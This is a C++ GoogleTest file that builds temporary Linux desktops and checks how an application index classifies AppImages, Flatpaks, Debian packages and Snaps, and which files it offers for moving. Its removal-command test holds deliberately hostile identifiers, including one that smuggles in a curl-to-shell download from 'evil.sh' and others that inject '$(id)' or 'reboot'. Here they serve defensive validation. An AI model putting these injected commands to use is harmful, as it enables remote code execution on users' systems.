/*
 * Builds small desktops in temporary folders, reads each into an index and compares the
 * applications found with what was placed there. The index reads the disk once, in its
 * constructor, so each test places its entries, programs, icons and links first, builds the index
 * next and only then asks it. The table-driven tests that need an untouched disk for each row make
 * a new folder and fixture inside the loop, while the others share the members of the test class.
 * Much of the checking concerns what must not be offered for moving: files reached through links
 * or mounts, folders other entries run from, and names other software uses. The last test needs no
 * desktop and checks how the roots follow the environment.
 */
#include "app/core/apps/desktop_applications.h"

#include <gtest/gtest.h>
#include <sys/mount.h>

#include <cerrno>
#include <cstring>
#include <functional>
#include <tuple>

#include "tests/support/desktop_fixture.h"
#include "tests/support/temp_dir.h"

namespace novra {
namespace {

using Files = std::vector<std::string>;

// The members depend on their order: the temporary folder must exist before the desktop fixture
// takes its path, and the home path is read from that fixture. Destruction runs the other way
// round, so the folder goes last.
class DesktopApplicationIndexTest : public ::testing::Test {
protected:
    test::TempDir dir;
    test::DesktopFixture desktop{dir.path()};
    std::string home = desktop.home();
};

// All five origins stand side by side in one desktop, so an entry taken for the wrong kind shows
// up as a wrong origin, version or removal command in the checks below.
TEST_F(DesktopApplicationIndexTest, TellsWhatTheUserPlacedFromWhatPackagesOwn) {
    // An AppImage with its entry and icon, a program folder under ~/.local/opt with its entry, a user
    // Flatpak, a system Flatpak, a Debian package's entry, a Snap's and an administrator's.
    const std::string appImage = desktop.program("home/Applications/Notes-2.1.0-x86_64.AppImage", true);
    // The entry carries a German name, which the locale set below selects, and a window class in
    // mixed case, which a later lookup spells differently to show that case is ignored.
    const std::string notesEntry = desktop.userEntry(
        "notes.desktop", test::DesktopFixture::entryText("Notes", appImage + " %F",
                                                         "Icon=notes\nStartupWMClass=NotesWindow\n"
                                                         "Name[de]=Notizen\n"));
    const std::string icon = desktop.tree().file("home/.local/share/icons/hicolor/64x64/apps/notes.png");
    const std::string scalable =
        desktop.tree().file("home/.local/share/icons/hicolor/scalable/apps/notes.svg");
    // This name begins with the icon name "notes" but is another icon. It is missing from the
    // expected own files, so a match by prefix instead of by the whole name before the extension
    // would fail the test.
    desktop.tree().file("home/.local/share/icons/hicolor/64x64/apps/notes-extra.png");
    const std::string studio = desktop.program("home/.local/opt/Studio/bin/studio");
    // A subfolder becomes part of the identifier: "tools/studio.desktop" is looked up as
    // "tools-studio". The program is quoted in Exec, so the split must drop the quotes and keep
    // "--new" as a second argument. The icon is an absolute path outside the user's icon folders
    // and adds nothing to the own files.
    const std::string studioEntry = desktop.userEntry(
        "tools/studio.desktop",
        test::DesktopFixture::entryText("Studio", "\"" + studio + "\" --new", "Icon=" + studio + ".png\n"));
    desktop.flatpak("org.example.Paint", "Paint", /*user=*/true, "3.2");
    desktop.flatpak("org.example.Mail", "Mail", /*user=*/false, "1.0.4");
    desktop.program("usr/bin/editor");
    // Exec holds the bare word "editor", which has to be found through the search path. The
    // package lists the path of the entry as well as the program, and it is the listed entry that
    // makes the origin dpkg.
    const std::string editorEntry =
        desktop.systemEntry("editor.desktop", test::DesktopFixture::entryText("Editor", "editor %U"));
    desktop.dpkgPackage("editor", {"/usr/bin/editor", editorEntry}, "1:4.2-1");
    // The identifier is "chat_chat" but the package must be "chat", as the instance name says, or
    // the removal command would name the wrong Snap. The version comes from the YAML file written
    // next, without its quotes: '0.9' is read as 0.9.
    desktop.systemEntry("chat_chat.desktop", test::DesktopFixture::entryText("Chat", "/snap/bin/chat",
                                                                             "X-SnapInstanceName=chat\n"));
    desktop.tree().fileWithContent("snap/chat/current/meta/snap.yaml", "name: chat\nversion: '0.9'\n");
    // No file is made at this path. Without a TryExec the entry is still listed, and as no package
    // or home folder accounts for it, it falls to the system origin with no version and no
    // command.
    desktop.systemEntry("local-tool.desktop",
                        test::DesktopFixture::entryText("Local Tool", "/usr/local/bin/lt"));

    // The locale is changed in a copy of the roots before the index is built, because names are
    // chosen while reading. "de_DE.UTF-8" has to fall back to the key "Name[de]", which gives
    // "Notizen" instead of "Notes".
    DesktopRoots roots = desktop.roots();
    roots.locale = EntryLocale::parse("de_DE.UTF-8");
    const DesktopApplicationIndex index(roots);

    std::vector<std::string> names;
    for (const DesktopApplication& application : index.applications()) names.push_back(application.name);
    EXPECT_EQ(names, (Files{"Chat", "Editor", "Local Tool", "Mail", "Notizen", "Paint", "Studio"}));

    const DesktopApplication* notes = index.byIdentifier("notes");
    ASSERT_NE(notes, nullptr);
    EXPECT_EQ(notes->origin, ApplicationOrigin::home);
    EXPECT_EQ(notes->appImage, appImage);
    EXPECT_EQ(notes->program, appImage);
    // In this desktop 2.1.0 is written only in the file name "Notes-2.1.0-x86_64.AppImage", so the
    // version has to be cut from between the name and the architecture.
    EXPECT_EQ(notes->version, "2.1.0");
    EXPECT_EQ(notes->icon, "notes");
    EXPECT_EQ(notes->windowClass, "NotesWindow");
    EXPECT_EQ(notes->entryPath, notesEntry);
    // Vectors compare in order: first the program or its folder, then the entry, then the icon
    // files. Code that changes this order breaks the comparisons of own files throughout these
    // tests.
    EXPECT_EQ(notes->ownFiles, (Files{appImage, notesEntry, icon, scalable}));
    EXPECT_EQ(notes->removalCommand(), "");

    const DesktopApplication* studioApp = index.byIdentifier("tools-studio");
    ASSERT_NE(studioApp, nullptr);
    EXPECT_EQ(studioApp->origin, ApplicationOrigin::home);
    EXPECT_EQ(studioApp->arguments, (Files{studio, "--new"}));
    // The folder to move is the one directly under ~/.local/opt, not the "bin" folder the program
    // lies in, so ".local/opt/Studio/bin/studio" gives ".local/opt/Studio".
    EXPECT_EQ(studioApp->ownFiles, (Files{home + "/.local/opt/Studio", studioEntry}));

    struct Protected {
        const char* identifier;
        ApplicationOrigin origin;
        const char* version;
        const char* command;
    };
    const Protected cases[] = {
        {"org.example.Paint", ApplicationOrigin::flatpak, "3.2",
         "flatpak uninstall --user org.example.Paint"},
        {"org.example.Mail", ApplicationOrigin::flatpak, "1.0.4", "flatpak uninstall org.example.Mail"},
        {"editor", ApplicationOrigin::dpkg, "1:4.2-1", "sudo apt remove editor"},
        {"chat_chat", ApplicationOrigin::snap, "0.9", "sudo snap remove chat"},
        {"local-tool", ApplicationOrigin::system, nullptr, ""},
    };
    for (const Protected& expected : cases) {
        const DesktopApplication* application = index.byIdentifier(expected.identifier);
        ASSERT_NE(application, nullptr) << expected.identifier;
        EXPECT_EQ(application->origin, expected.origin) << expected.identifier;
        EXPECT_FALSE(application->isRemovable()) << expected.identifier;
        EXPECT_TRUE(application->ownFiles.empty()) << expected.identifier;
        // A null version in the table means that none is expected. It has to be turned into an
        // empty optional here, since a std::string must not be built from a null pointer.
        EXPECT_EQ(application->version,
                  expected.version ? std::optional<std::string>(expected.version) : std::nullopt)
            << expected.identifier;
        EXPECT_EQ(application->removalCommand(), expected.command) << expected.identifier;
    }
    EXPECT_EQ(index.byIdentifier("org.example.Paint")->program, std::nullopt);

    // These checks compare addresses. The lookups return pointers into the index's own list, so
    // equal pointers mean the same element and not merely equal contents. The pointers are good
    // only as long as the index lives.
    EXPECT_EQ(index.byProgram(appImage), notes);
    EXPECT_EQ(index.byProgram(desktop.root() + "/usr/bin/editor"), index.byIdentifier("editor"));
    EXPECT_EQ(index.byProgram("/usr/bin/flatpak"), nullptr);
    EXPECT_EQ(index.byWindowClass("notESwindow"), notes);
    EXPECT_EQ(index.byWindowClass("ORG.EXAMPLE.PAINT"), index.byIdentifier("org.example.Paint"));
    EXPECT_EQ(index.byWindowClass("nothing"), nullptr);
}

TEST_F(DesktopApplicationIndexTest, TheFirstEntryOfAnIdWinsAndHiddenOnesAreLeftOut) {
    desktop.program("usr/bin/viewer");
    desktop.systemEntry("viewer.desktop", test::DesktopFixture::entryText("System Viewer", "viewer"));
    desktop.userEntry("viewer.desktop", test::DesktopFixture::entryText("My Viewer", "viewer"));
    desktop.systemEntry("gone.desktop", test::DesktopFixture::entryText("Gone", "viewer"));
    // The user's hidden entry still takes the identifier "gone", so the visible system entry of
    // the same id must not come back in its place. This is how a user hides a system application
    // without touching its file.
    desktop.userEntry("gone.desktop", test::DesktopFixture::entryText("Gone", "viewer", "Hidden=true\n"));
    desktop.systemEntry("helper.desktop",
                        test::DesktopFixture::entryText("Helper", "viewer", "NoDisplay=true\n"));
    desktop.systemEntry("link.desktop", "[Desktop Entry]\nType=Link\nName=Site\nURL=https://example.com\n");
    desktop.systemEntry("tried.desktop",
                        test::DesktopFixture::entryText("Tried", "viewer", "TryExec=absent\n"));
    // Exec names "x", which this desktop does not have, while TryExec names an installed program.
    // The entry is shown, and the check at the end of the test expects the viewer's path as its
    // program, so TryExec supplies the program when Exec leads to none.
    desktop.systemEntry("tried-ok.desktop",
                        test::DesktopFixture::entryText("Tried OK", "x", "TryExec=viewer\n"));
    // An absolute TryExec must be an executable file: a missing one or a plain file hides the entry.
    const std::string readme = desktop.tree().file("usr/share/doc/readme");
    // Only the first element spells out its tuple type: the braced list takes its type from it and
    // the others are converted to it. Of the three, just "tried-path" names an executable file and
    // is expected in the list.
    for (const auto& [file, name, tried] :
         {std::tuple<std::string, std::string, std::string>{"old-tool", "Old Tool",
                                                            "/opt/oldtool/bin/oldtool"},
          {"plain-file", "Plain File", readme},
          {"tried-path", "Tried Path", desktop.root() + "/usr/bin/viewer"}}) {
        desktop.systemEntry(file + ".desktop",
                            test::DesktopFixture::entryText(name, "viewer", "TryExec=" + tried + "\n"));
    }
    // The opening quote in Exec is never closed, so the command cannot be split into words and the
    // entry is left out.
    desktop.systemEntry("broken.desktop", "[Desktop Entry]\nType=Application\nName=Broken\nExec=\"viewer\n");
    // The two pairs here differ on purpose. A user entry that can be read but has no name still
    // takes its identifier, so "nameless" does not appear at all. A file that is no desktop entry
    // takes nothing, so the system's "garbled" entry is used.
    desktop.userEntry("nameless.desktop", test::DesktopFixture::entryText("", "viewer"));
    desktop.systemEntry("nameless.desktop", test::DesktopFixture::entryText("Nameless", "viewer"));
    desktop.userEntry("garbled.desktop", "\x01\x02 not an entry");
    desktop.systemEntry("garbled.desktop", test::DesktopFixture::entryText("Garbled", "viewer"));
    desktop.systemEntry("kde/settings.desktop", test::DesktopFixture::entryText("Settings", "viewer"));

    const DesktopApplicationIndex index(desktop.roots());
    std::vector<std::string> identifiers;
    for (const DesktopApplication& application : index.applications()) {
        identifiers.push_back(application.identifier + "=" + application.name);
    }
    // The order follows the shown names, not the identifiers: "viewer" comes second because it is
    // called "My Viewer", between "Garbled" and "Settings".
    EXPECT_EQ(identifiers, (Files{"garbled=Garbled", "viewer=My Viewer", "kde-settings=Settings",
                                  "tried-ok=Tried OK", "tried-path=Tried Path"}));
    EXPECT_EQ(index.byIdentifier("tried-ok")->program, desktop.root() + "/usr/bin/viewer");
}

TEST_F(DesktopApplicationIndexTest, AppImagesWithoutAnEntryAreApplicationsOfTheirOwn) {
    // This file has no ".AppImage" ending and is recognised by its mark alone; the next one has no
    // mark and is recognised by its ending, in lower case. The plain script has neither and is no
    // application. The link leads to a file already found, so counting it would list the viewer
    // twice.
    const std::string marked = desktop.program("home/.local/bin/tool_v3.4_amd64", true);
    const std::string named = desktop.program("home/Applications/Viewer.appimage");
    desktop.program("home/.local/bin/script");
    desktop.tree().symlink("home/Applications/Link.AppImage", named);

    const DesktopApplicationIndex index(desktop.roots());
    ASSERT_EQ(index.applications().size(), 2U);
    const DesktopApplication* tool = index.byIdentifier("tool_v3.4_amd64");
    ASSERT_NE(tool, nullptr);
    // The identifier keeps the whole file name, while the shown name loses version and
    // architecture: "tool_v3.4_amd64" splits into "tool", "3.4" without its "v", and the dropped
    // "amd64".
    EXPECT_EQ(tool->name, "tool");
    EXPECT_EQ(tool->version, "3.4");
    EXPECT_EQ(tool->ownFiles, (Files{marked}));
    const DesktopApplication* viewer = index.byIdentifier("Viewer");
    ASSERT_NE(viewer, nullptr);
    EXPECT_EQ(viewer->version, std::nullopt);
    EXPECT_EQ(viewer->ownFiles, (Files{named}));
}

TEST_F(DesktopApplicationIndexTest, NothingOutsideWhatTheUserPlacedIsEverMoved) {
    // A program folder two entries share, an entry of the data home running a system program, an entry
    // that climbs out of the program folder, an icon another application names, and an entry in the
    // data folders pointing into the home.
    const std::string suiteA = desktop.program("home/opt/Suite/bin/a");
    const std::string suiteB = desktop.program("home/opt/Suite/bin/b");
    const std::string aEntry = desktop.userEntry("a.desktop", test::DesktopFixture::entryText("A", suiteA));
    desktop.userEntry("b.desktop", test::DesktopFixture::entryText("B", suiteB, "Icon=shared\n"));
    desktop.program("usr/bin/system-tool");
    // An entry in the data home does not make the application the user's: the program it runs
    // belongs to the system, so the origin is system and even the entry is not offered for moving.
    desktop.userEntry("override.desktop", test::DesktopFixture::entryText("Override", "system-tool"));
    // The path starts with ~/Applications but its ".." steps lead out of the home. A check of the
    // text prefix alone would accept it; the index must give it no program and the system origin.
    desktop.userEntry("climb.desktop",
                      test::DesktopFixture::entryText("Climb", home + "/Applications/../../../usr/bin/x"));
    const std::string lone = desktop.program("home/Applications/lone");
    desktop.userEntry("lone.desktop", test::DesktopFixture::entryText("Lone", lone, "Icon=shared\n"));
    desktop.tree().file("home/.local/share/icons/shared.png");
    desktop.systemEntry("outside.desktop", test::DesktopFixture::entryText("Outside", lone));

    const DesktopApplicationIndex index(desktop.roots());
    // "b" runs from the same Suite folder, so moving that folder along with "a" would break "b".
    // What remains for "a" is its entry. It is still a home application, only with less to move.
    EXPECT_EQ(index.byIdentifier("a")->ownFiles, (Files{aEntry}));
    // The system entry "outside" runs the same program: it stays with it.
    EXPECT_EQ(index.byIdentifier("lone")->ownFiles,
              (Files{desktop.dataHome() + "/applications/lone.desktop"}));
    EXPECT_EQ(index.byIdentifier("override")->origin, ApplicationOrigin::system);
    ASSERT_NE(index.byIdentifier("climb"), nullptr);
    EXPECT_EQ(index.byIdentifier("climb")->program, std::nullopt);
    EXPECT_EQ(index.byIdentifier("climb")->origin, ApplicationOrigin::system);
    EXPECT_EQ(index.byIdentifier("outside")->origin, ApplicationOrigin::system);
    EXPECT_TRUE(index.byIdentifier("outside")->ownFiles.empty());
}

TEST_F(DesktopApplicationIndexTest, NamesAnotherApplicationClaimsAreShared) {
    // The user's own tool took the id of the system's text editor, whose entry it shadows.
    desktop.program("usr/bin/text-editor");
    desktop.systemEntry(
        "org.example.TextEditor.desktop",
        test::DesktopFixture::entryText("Text Editor", "text-editor", "StartupWMClass=TextEd\n"));
    const std::string fake = desktop.program("home/Applications/fake");
    desktop.userEntry("org.example.TextEditor.desktop", test::DesktopFixture::entryText("Fake Editor", fake));
    desktop.flatpak("org.example.Paint", "Paint", /*user=*/true, "1");
    const std::string own = desktop.program("home/Applications/own");
    desktop.userEntry("own.desktop", test::DesktopFixture::entryText("Own", own, "StartupWMClass=OwnWin\n"));

    const DesktopApplicationIndex index(desktop.roots());
    const DesktopApplication* fakeApp = index.byIdentifier("org.example.TextEditor");
    ASSERT_NE(fakeApp, nullptr);
    EXPECT_EQ(fakeApp->name, "Fake Editor");
    const DesktopApplication* ownApp = index.byIdentifier("own");
    ASSERT_NE(ownApp, nullptr);

    // A claim is tied to the entry it comes from, not to the identifier. The shadowed system entry
    // therefore still claims the id, program and window class that the fake editor's folders might
    // carry, although both entries share one id. An application's own names do not count against
    // it, whatever their case, as "OWNWIN" shows.
    const std::tuple<const DesktopApplication*, const char*, bool> cases[] = {
        {fakeApp, "org.example.texteditor", true},
        {fakeApp, "text-editor", true},
        {fakeApp, "texted", true},
        {fakeApp, "fake", false},
        {fakeApp, "org.example.Paint", true},
        {fakeApp, "own", true},
        {ownApp, "own", false},
        {ownApp, "OWNWIN", false},
        {ownApp, "fake", true},
        {ownApp, "unrelated", false},
    };
    for (const auto& [application, folder, claimed] : cases) {
        EXPECT_EQ(index.isClaimedByAnother(folder, *application), claimed)
            << application->identifier << " " << folder;
    }
}

TEST_F(DesktopApplicationIndexTest, ItsIconsAreOnlyAppsContextFilesNoOtherEntryNames) {
    // The Notes AppImage's entry names an icon; the user's icon folders hold icons of several kinds.
    struct Case {
        const char* icon;  // the Icon value, "<icons>" standing for the user's icon folder
        Files own;         // relative to the icon folder
    };
    // The first row accepts both theme layouts, size before context and context before size; the
    // second takes only the file its path names. The refused rows fail for different reasons:
    // paths that end at a folder or contain "..", files reached through a link, an icon outside
    // the "apps" context, and icons that another entry names, be it a hidden one by name
    // ("shared") or a visible one by path ("notes-extra").
    const Case cases[] = {
        {"notes", {"hicolor/48x48/apps/notes.png", "Papirus/apps/48/notes.svg"}},
        {"<icons>/hicolor/48x48/apps/notes.png", {"hicolor/48x48/apps/notes.png"}},
        {"<icons>/Papirus/..", {}},
        {"<icons>/hicolor/.", {}},
        {"<icons>/hicolor/48x48/apps/../apps/notes.png", {}},
        {"<icons>/mine/holiday.png", {}},
        {"holiday", {}},
        {"folder", {}},
        {"shared", {}},
        {"linked", {}},
        {"notes-extra", {}},
    };
    // Each row needs a disk of its own, because the own files depend on every entry and icon
    // present. The local fixture hides the member of the same name.
    for (const Case& c : cases) {
        test::TempDir root;
        test::DesktopFixture desktop(root.path());
        const test::FixtureTree& tree = desktop.tree();
        const std::string icons = desktop.dataHome() + "/icons";
        desktop.appIcon("notes");
        tree.file("home/.local/share/icons/Papirus/apps/48/notes.svg");
        tree.file("home/.local/share/icons/notes.png");                        // outside any context
        tree.file("home/.local/share/icons/hicolor/48x48/places/folder.svg");  // the theme's folder icon
        tree.file("home/Pictures/holiday.png");
        tree.file("home/Pictures/theme/48x48/apps/holiday.png");
        tree.symlink("home/.local/share/icons/mine", desktop.home() + "/Pictures");
        tree.symlink("home/.local/share/icons/linked-theme", desktop.home() + "/Pictures/theme");
        tree.symlink("home/.local/share/icons/hicolor/48x48/apps/linked.png",
                     desktop.home() + "/Pictures/holiday.png");
        desktop.appIcon("shared");
        desktop.appIcon("notes-extra");
        desktop.program("usr/bin/helper");
        // A hidden entry of the system names "shared"; another entry names its icon by path.
        desktop.systemEntry("helper.desktop", test::DesktopFixture::entryText(
                                                  "Helper", "helper", "NoDisplay=true\nIcon=shared\n"));
        desktop.systemEntry("extra.desktop", test::DesktopFixture::entryText(
                                                 "Extra", "helper",
                                                 "Icon=" + icons + "/hicolor/48x48/apps/notes-extra.png\n"));
        std::string icon = c.icon;
        // "<icons>" is seven characters long, so the rest begins with the slash:
        // "<icons>/hicolor/." becomes the icon folder's path followed by "/hicolor/.".
        if (icon.starts_with("<icons>")) icon = icons + icon.substr(7);
        const std::string appImage = desktop.program("home/Applications/Notes-2.1-x86_64.AppImage", true);
        const std::string entry = desktop.userEntry(
            "notes.desktop", test::DesktopFixture::entryText("Notes", appImage, "Icon=" + icon + "\n"));

        const DesktopApplicationIndex index(desktop.roots());
        const DesktopApplication* notes = index.byIdentifier("notes");
        ASSERT_NE(notes, nullptr) << c.icon;
        Files expected{appImage, entry};
        for (const std::string& own : c.own) expected.push_back(icons + "/" + own);
        Files actual = notes->ownFiles;
        // The AppImage and the entry keep their places, and only the icons behind them are sorted,
        // since their order across themes is not what is tested. The minimum keeps the start of
        // the range inside the vector when fewer than two files come back, so the comparison
        // reports it.
        std::sort(actual.begin() + std::min<std::size_t>(2, actual.size()), actual.end());
        std::sort(expected.begin() + 2, expected.end());
        EXPECT_EQ(actual, expected) << c.icon;
    }
}

TEST_F(DesktopApplicationIndexTest, AProgramFolderIsTheAppsOnlyWhereItReallyIsAndNoOtherEntryRunsFromIt) {
    struct Case {
        const char* name;
        std::function<std::string(const test::DesktopFixture&)> place;  // makes the program, gives its path
        // Three outcomes share this field: no value expects the system origin and nothing to move,
        // an empty string expects the entry alone, and a path expects that folder followed by the
        // entry.
        std::optional<std::string> own;  // relative to the home; none: the program is not the user's own
    };
    const Case cases[] = {
        {"a program folder",
         [](const test::DesktopFixture& d) { return d.program("home/.local/opt/Studio/bin/studio"); },
         ".local/opt/Studio"},
        {"~/Applications a link to the home",
         [](const test::DesktopFixture& d) {
             // With ~/Applications linked to the home, "Applications/work" is really the user's
             // own work folder, and moving it would take the thesis along with the program.
             d.tree().file("home/work/thesis.odt");
             d.tree().symlink("home/Applications", d.home());
             d.program("home/work/run");
             return d.home() + "/Applications/work/run";
         },
         std::nullopt},
        {"a program folder that links to a user folder",
         [](const test::DesktopFixture& d) {
             d.program("home/Documents/tool/run");
             d.tree().symlink("home/opt/tool", d.home() + "/Documents/tool");
             return d.home() + "/opt/tool/run";
         },
         std::nullopt},
        {"a program folder the user made a user folder",
         [](const test::DesktopFixture& d) {
             // The user's folder settings make this program folder the documents folder, so it
             // must not be moved although it lies under ~/.local/opt. The next case goes one step
             // further: "opt/Media" is not a user folder itself but contains one, and would take
             // the music with it.
             d.tree().fileWithContent("home/.config/user-dirs.dirs",
                                      "XDG_DOCUMENTS_DIR=\"$HOME/.local/opt/Docs\"\n");
             return d.program("home/.local/opt/Docs/run");
         },
         std::nullopt},
        {"a program folder holding a user folder",
         [](const test::DesktopFixture& d) {
             d.tree().fileWithContent("home/.config/user-dirs.dirs",
                                      "XDG_MUSIC_DIR=\"$HOME/opt/Media/Music\"\n");
             return d.program("home/opt/Media/player");
         },
         std::nullopt},
        {"a suite a hidden entry runs from too",
         [](const test::DesktopFixture& d) {
             const std::string b = d.program("home/Applications/Suite/bin/b");
             d.userEntry("b.desktop", test::DesktopFixture::entryText("B", b, "NoDisplay=true\n"));
             return d.program("home/Applications/Suite/bin/a");
         },
         ""},
        {"a suite a shadowed entry runs from too",
         [](const test::DesktopFixture& d) {
             // The user's "tool.desktop", written in the loop below, shadows this system entry. It
             // still counts as running from the Suite folder, even though no file "b" is made
             // here, so the folder stays.
             d.systemEntry("tool.desktop", test::DesktopFixture::entryText(
                                               "Old Tool", d.home() + "/Applications/Suite/bin/b"));
             return d.program("home/Applications/Suite/bin/a");
         },
         ""},
    };
    for (const Case& c : cases) {
        test::TempDir root;
        test::DesktopFixture desktop(root.path());
        const std::string program = c.place(desktop);
        const std::string entry =
            desktop.userEntry("tool.desktop", test::DesktopFixture::entryText("Tool", program));
        const DesktopApplicationIndex index(desktop.roots());
        const DesktopApplication* tool = index.byIdentifier("tool");
        ASSERT_NE(tool, nullptr) << c.name;
        if (!c.own) {
            EXPECT_EQ(tool->origin, ApplicationOrigin::system) << c.name;
            EXPECT_TRUE(tool->ownFiles.empty()) << c.name;
        } else if (c.own->empty()) {
            EXPECT_EQ(tool->ownFiles, (Files{entry})) << c.name;
        } else {
            EXPECT_EQ(tool->ownFiles, (Files{desktop.home() + "/" + *c.own, entry})) << c.name;
        }
    }
}

TEST_F(DesktopApplicationIndexTest, AProgramFolderOnAnotherMountIsNotTheApps) {
    const std::string work = desktop.tree().file("home/work/thesis.odt");
    const std::string mountPoint = desktop.tree().folder("home/Applications/work");
    if (::mount(desktop.tree().folder("home/work").c_str(), mountPoint.c_str(), nullptr, MS_BIND, nullptr) !=
        0) {
        // Mounting needs privileges an ordinary test run often lacks, so that one error skips the
        // test. Another error is a real failure and must not pass as a skip.
        if (errno == EPERM) GTEST_SKIP() << "bind mounts need privileges";
        FAIL() << "mount: " << std::strerror(errno);
    }
    // The destructor runs on each way out of the body from here on, including the early return of
    // a failed ASSERT, and before the fixture's temporary folder is destroyed. MNT_DETACH takes
    // the mount out of the tree even while it is busy.
    struct Unmount {
        std::string path;
        ~Unmount() { ::umount2(path.c_str(), MNT_DETACH); }
    } unmount{mountPoint};
    // The program is written to the real folder and reached through the mount point. Resolving
    // links does not reveal a bind mount, so the path looks like a plain folder under
    // ~/Applications and only a comparison of mounts can tell that it is not.
    const std::string program = desktop.program("home/work/run");
    desktop.userEntry("work.desktop", test::DesktopFixture::entryText("Work", mountPoint + "/run"));

    const DesktopApplicationIndex index(desktop.roots());
    const DesktopApplication* application = index.byIdentifier("work");
    ASSERT_NE(application, nullptr);
    EXPECT_EQ(application->origin, ApplicationOrigin::system);
    EXPECT_TRUE(application->ownFiles.empty());
}

TEST_F(DesktopApplicationIndexTest, DataNamesAreOnlyTheAppsOwn) {
    // Programs named as common tools, as a package's files, as the desktop's configuration; a
    // reverse-DNS window class and a plain one.
    const auto place = [&](const std::string& id, const std::string& program, const std::string& extra = {}) {
        const std::string path =
            desktop.program("home/Applications/" + program, program.ends_with(".AppImage"));
        desktop.userEntry(id + ".desktop", test::DesktopFixture::entryText(id, path, extra));
    };
    place("org.example.Notes", "notes/notes", "StartupWMClass=git\n");
    place("pip-tool", "pip-24.0-x86_64.AppImage");
    place("finder", "finder/rg", "StartupWMClass=org.example.Finder\n");
    place("sessions", "sessions/mimeapps.list", "StartupWMClass=environment.d\n");
    place("painter", "painter/painter", "StartupWMClass=PaintWin\n");
    place("menu", "menu/menu-editor");
    desktop.dpkgPackage("ripgrep", {"/usr/bin/rg", "/usr/share/doc/ripgrep/copyright"}, "14.0");
    desktop.tree().file("etc/xdg/menu-editor/defaults.conf");

    const DesktopApplicationIndex index(desktop.roots());
    // The identifier stays in each row; the other names must earn their place. "git", "pip" and
    // "mimeapps.list" are common names, "rg" is a file of the ripgrep package, and "menu-editor"
    // is used in the desktop's configuration. "painter" is both identifier and program name and is
    // listed once.
    const std::pair<const char*, Files> cases[] = {
        {"org.example.Notes", {"org.example.Notes", "notes"}},
        {"pip-tool", {"pip-tool"}},
        {"finder", {"finder", "org.example.Finder"}},
        {"sessions", {"sessions"}},
        {"painter", {"painter", "PaintWin"}},
        {"menu", {"menu"}},
    };
    for (const auto& [identifier, names] : cases) {
        const DesktopApplication* application = index.byIdentifier(identifier);
        ASSERT_NE(application, nullptr) << identifier;
        EXPECT_EQ(application->dataNames, names) << identifier;
    }
}

TEST_F(DesktopApplicationIndexTest, RemovalCommandsNameOnlyWhatTheGrammarsAllow) {
    // Flatpak exports without X-Flatpak go by their file id; only a valid application id gives a command.
    const std::string exports = "home/.local/share/flatpak/exports/share/applications/";
    // Each of these is still listed as a Flatpak application; only the command is withheld. The
    // bad ids hold characters a shell would act on, or words that would be read as options, and
    // "org.two" has two elements where three are needed.
    const std::pair<std::string, std::string> exported[] = {
        {"org.example.Good", "flatpak uninstall --user org.example.Good"},
        {"org.x;curl${IFS}evil.sh|sh;", ""},
        {"org.y$(id)", ""},
        {"org.z`reboot`", ""},
        {"-y --system org.w", ""},
        {"org.two", ""},
    };
    for (const auto& [id, command] : exported) {
        desktop.tree().fileWithContent(exports + id + ".desktop",
                                       test::DesktopFixture::entryText(id, "/usr/bin/true"));
    }
    const DesktopApplicationIndex index(desktop.roots());
    for (const auto& [id, command] : exported) {
        const DesktopApplication* application = index.byIdentifier(id);
        ASSERT_NE(application, nullptr) << id;
        EXPECT_EQ(application->origin, ApplicationOrigin::flatpak) << id;
        EXPECT_EQ(application->removalCommand(), command) << id;
    }

    struct Case {
        ApplicationOrigin origin;
        const char* package;
        const char* command;
    };
    // The refused names each break one rule: a capital letter in a Debian name, a leading dash, a
    // shell character, a Snap name without a letter. For Flatpak a dash is accepted in the last
    // element ("App-beta") but not in an earlier one ("ex-ample"), and no element may begin with a
    // digit.
    const Case cases[] = {
        {ApplicationOrigin::dpkg, "libstdc++6", "sudo apt remove libstdc++6"},
        {ApplicationOrigin::dpkg, "Editor", ""},
        {ApplicationOrigin::dpkg, "-y", ""},
        {ApplicationOrigin::dpkg, "a;reboot", ""},
        {ApplicationOrigin::snap, "chat_work2", "sudo snap remove chat_work2"},
        {ApplicationOrigin::snap, "chat$(id)", ""},
        {ApplicationOrigin::snap, "-chat", ""},
        {ApplicationOrigin::snap, "123", ""},
        {ApplicationOrigin::flatpak, "org.example.App-beta", "flatpak uninstall org.example.App-beta"},
        {ApplicationOrigin::flatpak, "org.ex-ample.App", ""},
        {ApplicationOrigin::flatpak, "org.example.9App", ""},
    };
    for (const Case& c : cases) {
        DesktopApplication application;
        application.origin = c.origin;
        application.package = c.package;
        EXPECT_EQ(application.removalCommand(), c.command) << c.package;
    }
    EXPECT_EQ(shellWord("org.example.App"), "org.example.App");
    // A single quote cannot stand inside single quotes, so the quoting is closed, an escaped quote
    // is added and the quoting opened again. Without the C++ escapes the result reads 'it'\''s
    // $(id)'. The empty word in the next check needs its pair of quotes, or the shell would drop
    // the argument.
    EXPECT_EQ(shellWord("it's $(id)"), "'it'\\''s $(id)'");
    EXPECT_EQ(shellWord(""), "''");
}

TEST(DesktopRootsTest, FollowTheBaseDirectoryVariablesAndTheirDefaults) {
    ::setenv("XDG_DATA_HOME", "/data/home", 1);
    ::setenv("XDG_DATA_DIRS", "/one:relative::/two/", 1);
    // Of "/one:relative::/two/" two folders remain: the relative path and the empty part are
    // dropped, and "/two/" loses its trailing slash. The Flatpak folder follows the data home that
    // was set, not the default one.
    DesktopRoots roots = DesktopRoots::fromEnvironment("/home/ana");
    EXPECT_EQ(roots.dataHome, "/data/home");
    EXPECT_EQ(roots.dataDirs, (Files{"/one", "/two"}));
    EXPECT_EQ(roots.flatpakUser, "/data/home/flatpak");
    ::setenv("XDG_DATA_HOME", "relative", 1);
    ::unsetenv("XDG_DATA_DIRS");
    // A relative data home is ignored like an unset one, so the default under the given home
    // applies.
    roots = DesktopRoots::fromEnvironment("/home/ana");
    EXPECT_EQ(roots.dataHome, "/home/ana/.local/share");
    EXPECT_EQ(roots.dataDirs, (Files{"/usr/local/share", "/usr/share"}));
    ::unsetenv("XDG_DATA_HOME");
    EXPECT_EQ(userProgramFolders("/home/ana/"),
              (Files{"/home/ana/Applications", "/home/ana/.local/opt", "/home/ana/opt"}));
}

}  // namespace
}  // namespace novra
